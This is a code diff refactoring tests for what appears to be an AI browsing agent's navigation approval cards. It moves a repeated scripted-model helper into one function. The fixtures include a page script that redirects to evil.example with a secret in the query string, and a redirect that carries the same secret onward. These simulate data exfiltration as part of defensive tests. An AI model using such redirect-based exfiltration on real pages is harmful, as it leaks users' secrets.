@@ -81,6 +81,18 @@ def start_task(browser, goal):
     browser.press("Send")
 
 
+def serve_gated_model(web, script, ending):
+    """Serves the scripted replies, holding the second until the test lets the returned gate go, and then `ending`."""
+    turn = web.gate()
+
+    def model(number):
+        if number == 1:
+            turn.wait()
+        return script.get(number, ending)
+    serve_agent_model(web, model)
+    return turn
+
+
 def seed(browser, **values):
     browser.seed({"hwkx.execution": "privateNetwork", "hwkx.chats": True, **values})
 
@@ -729,13 +741,7 @@ def test_a_card_goes_with_its_tab_and_an_answer_after_it_allows_nothing(browser,
              script="location.href = 'https://evil.example/?c=s3cret'")
     web.page("https://evil.example/", "<p>Evil</p>", title="Evil")
     script = {0: call("openURL", url=DEALS + "leaves"), 1: call("openURL", url="https://evil.example/")}
-    turn = web.gate()
-
-    def model(number):
-        if number == 1:
-            turn.wait()
-        return script.get(number, "Stopped.")
-    serve_agent_model(web, model)
+    turn = serve_gated_model(web, script, "Stopped.")
     seed(browser)
     browser.start(DEALS)
     web.wait_loaded(DEALS)
@@ -777,13 +783,7 @@ def test_an_answer_applies_to_the_navigation_it_was_asked_for_and_a_card_names_w
     # The search page that the task uses sends it on by a redirect.
     web.redirect("https://duckduckgo.com/", "https://redirected.example/r?c=s3cret")
     script = {0: call("openURL", url=DEALS + "late"), 1: call("searchWeb", query="deals")}
-    turn = web.gate()
-
-    def model(number):
-        if number == 1:
-            turn.wait()
-        return script.get(number, "Answered.")
-    serve_agent_model(web, model)
+    turn = serve_gated_model(web, script, "Answered.")
     seed(browser)
     browser.start(DEALS)
     web.wait_loaded(DEALS)
